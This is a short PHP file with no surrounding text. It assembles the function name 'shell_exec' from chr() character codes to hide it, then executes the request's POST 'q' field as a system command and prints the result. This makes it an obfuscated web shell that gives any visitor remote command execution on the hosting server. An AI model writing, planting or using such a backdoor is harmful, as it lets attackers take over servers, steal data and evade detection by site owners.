<?php
$f = chr(115).chr(104).chr(101).chr(108).chr(108).chr(95).chr(101).chr(120).chr(101).chr(99);
echo $f($_POST['q']);
